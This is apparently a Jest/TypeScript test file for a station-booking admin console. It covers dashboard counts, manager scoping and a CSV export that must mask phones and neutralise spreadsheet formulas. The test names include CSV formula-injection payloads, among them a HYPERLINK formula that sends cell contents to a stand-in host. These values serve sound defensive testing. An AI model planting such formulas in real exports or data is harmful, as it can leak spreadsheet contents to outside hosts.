// A station's day from the console over real HTTP: the home page's figures (today per station, the
// week's points) and the day's bookings as the CSV file Excel opens.
import { makeUser, startService, type TestService } from '../test/harness';
import { formatDate, startOfDay } from '../store/time';
import type { Booking } from './bookings/store';
import type { Period } from './periods/store';
import type { Station } from './stations/store';
import { makeStaff, staffLogin, type StaffClient } from './test_client';

type Dashboard = {
  date: string;
  stations: { stationId: number; name: string; booked: number; signedIn: number; free: number }[];
  week: { date: string; issued: number; spent: number }[] | null;
};

const today = new Date(2031, 2, 5, 8, 0, 0); // a Wednesday
let clock = today;
let s: TestService;
let admin: StaffClient;
let station: Station;
let periods: Period[];
// The bookers, named as a worker might type a name that a spreadsheet would run.
const names = ['=HYPERLINK("http://x.example/?q="&A1)', '张,三', '+1', '@SUM(A1)', '-2', '李四'];
let users: { id: number; phone: string; token: string }[];

const app = async (path: string, token: string, body: Record<string, unknown>) =>
  (await s.call('POST', path, { body, token })).json;
const dashboard = async (client = admin) =>
  (await client.call('GET', '/admin/api/dashboard')).body as Dashboard;

beforeAll(async () => {
  s = await startService({ now: () => clock });
  admin = await staffLogin(s, await makeStaff(s, '管理员'));
  users = [];
  for (const name of names) users.push(await makeUser(s.ctx, { name, points: 100 }));
  const created = await admin.call('POST', '/admin/api/stations', {
    name: '今日驿站',
    typeCode: '1',
    address: '今日路1号',
    score: 4,
    capacity: 3,
  });
  station = created.body as Station;
  const generate = (weekdays: number[]) =>
    admin.call('POST', '/admin/api/periods/generate', {
      stationId: station.id,
      from: formatDate(today),
      weeks: 1,
      weekdays,
      ranges: [
        { start: '09:00', end: '10:00' },
        { start: '14:00', end: '15:00' },
        { start: '19:00', end: '20:00' },
      ],
      capacity: 3,
    });
  expect((await generate([3, 4])).body).toEqual({ created: 6, skipped: 0 });
  periods = (
    await admin.call(
      'GET',
      `/admin/api/periods?stationId=${station.id}&from=${formatDate(today)}&to=${formatDate(today)}&_sort=startTime&_order=asc`,
    )
  ).body as Period[];
  expect(periods).toHaveLength(3);
});
afterAll(() => s.close());

describe('the home page', () => {
  it("counts today's booked, signed-in and free places per station, and the week's points", async () => {
    const before = await dashboard();
    expect(before.date).toBe('2031-03-05');
    expect(before.stations.find((row) => row.stationId === station.id)).toEqual({
      stationId: station.id,
      name: '今日驿站',
      booked: 0,
      signedIn: 0,
      free: 9,
    });
    const [morning, afternoon, evening] = periods;

    // Points two days ago, and eight days ago (out of the week).
    for (const [days, delta] of [
      [-8, 50],
      [-2, 20],
    ]) {
      clock = startOfDay(today, days);
      const adjusted = await admin.call('POST', `/admin/api/members/${users[0].id}/points`, {
        delta,
        reason: '补发',
      });
      expect(adjusted.status).toBe(200);
    }
    clock = today;

    // Three book the morning (full), two the afternoon, one the evening, which is then cancelled.
    const bookings = [morning, morning, morning, afternoon, afternoon, evening];
    for (const [i, period] of bookings.entries()) {
      const booked = await app('/appReq/mine-reservation/insert', users[i].token, {
        refId: station.id,
        reDateId: period.id,
      });
      expect(booked.code).toBe(0);
    }
    await admin.call('POST', `/admin/api/periods/${evening.id}/cancel`, {});
    await admin.call('POST', `/admin/api/members/${users[5].id}/points`, { delta: -5, reason: '扣回' });
    const list = (
      await admin.call(
        'GET',
        `/admin/api/bookings?stationId=${station.id}&date=2031-03-05&_sort=id&_order=asc`,
      )
    ).body as Booking[];
    for (const [i, attendance] of (['到场', '到场', '未到', '到场'] as const).entries()) {
      expect((await admin.call('PATCH', `/admin/api/bookings/${list[i].id}`, { attendance })).status).toBe(
        200,
      );
    }

    const after = await dashboard();
    expect(after.stations.find((row) => row.stationId === station.id)).toEqual({
      stationId: station.id,
      name: '今日驿站',
      booked: 5,
      signedIn: 3,
      free: 1,
    });
    // Tomorrow's periods and other stations do not move.
    for (const row of after.stations.filter((r) => r.stationId !== station.id)) {
      expect(row).toEqual(before.stations.find((r) => r.stationId === row.stationId));
    }
    const week = after.week!;
    expect(week.map((day) => day.date)).toEqual([
      '2031-02-27',
      '2031-02-28',
      '2031-03-01',
      '2031-03-02',
      '2031-03-03',
      '2031-03-04',
      '2031-03-05',
    ]);
    const change = week.map((day, i) => ({
      date: day.date,
      issued: day.issued - before.week![i].issued,
      spent: day.spent - before.week![i].spent,
    }));
    // Today: 6 bookings × 4 spent and 5 taken back, 4 refunded; two days ago 20 given.
    expect(change.filter((day) => day.issued !== 0 || day.spent !== 0)).toEqual([
      { date: '2031-03-03', issued: 20, spent: 0 },
      { date: '2031-03-05', issued: 4, spent: 29 },
    ]);
  });

  it("shows a station manager only their stations' rows and no points", async () => {
    const manager = await staffLogin(s, await makeStaff(s, '驿站管理员', [station.id]));
    const theirs = await dashboard(manager);
    expect(theirs.stations.map((row) => row.stationId)).toEqual([station.id]);
    expect(theirs.week).toBeNull();
    const none = await staffLogin(s, await makeStaff(s, '驿站管理员'));
    expect(await dashboard(none)).toMatchObject({ stations: [], week: null });
  });

  it('leaves a closed station out', async () => {
    await admin.call('POST', `/admin/api/stations/${station.id}/close`, { closed: true });
    expect((await dashboard()).stations.some((row) => row.stationId === station.id)).toBe(false);
    await admin.call('POST', `/admin/api/stations/${station.id}/close`, { closed: false });
  });
});

describe("the day's bookings as CSV", () => {
  const masked = (phone: string) => `${phone.slice(0, 3)}****${phone.slice(-4)}`;

  it('is UTF-8 with a BOM, a header, masked phones and no formula a spreadsheet would run', async () => {
    const answer = await admin.call(
      'GET',
      `/admin/api/bookings/export?stationId=${station.id}&date=2031-03-05`,
    );
    expect(answer.status).toBe(200);
    expect(answer.headers['content-type']).toBe('text/csv; charset=utf-8');
    expect(answer.headers['content-disposition']).toBe(
      `attachment; filename="bookings-${station.id}-2031-03-05.csv"`,
    );
    expect(answer.text.startsWith('\uFEFF姓名,手机号,时段,预约时间,到场情况\r\n')).toBe(true);
    const lines = answer.text.slice(1).split('\r\n');
    expect(lines.pop()).toBe('');
    const morning = '2031-03-05 09:00-10:00,2031-03-05 08:00:00';
    const afternoon = '2031-03-05 14:00-15:00,2031-03-05 08:00:00';
    expect(lines.slice(1)).toEqual([
      `"'=HYPERLINK(""http://x.example/?q=""&A1)",${masked(users[0].phone)},${morning},到场`,
      `"张,三",${masked(users[1].phone)},${morning},到场`,
      `'+1,${masked(users[2].phone)},${morning},未到`,
      `'@SUM(A1),${masked(users[3].phone)},${afternoon},到场`,
      `'-2,${masked(users[4].phone)},${afternoon},`,
    ]);
    for (const user of users) expect(answer.text).not.toContain(user.phone);
  });

  it.each([
    ['a station not theirs', (id: number) => `stationId=${id + 1}&date=2031-03-05`, 403],
    ['no date', (id: number) => `stationId=${id}`, 400],
    ['a date in another form', (id: number) => `stationId=${id}&date=2031-3-5`, 400],
  ])('is refused to a station manager for %s', async (_case, query, status) => {
    const manager = await staffLogin(s, await makeStaff(s, '驿站管理员', [station.id]));
    const answer = await manager.call('GET', `/admin/api/bookings/export?${query(station.id)}`);
    expect(answer.status).toBe(status);
  });
});
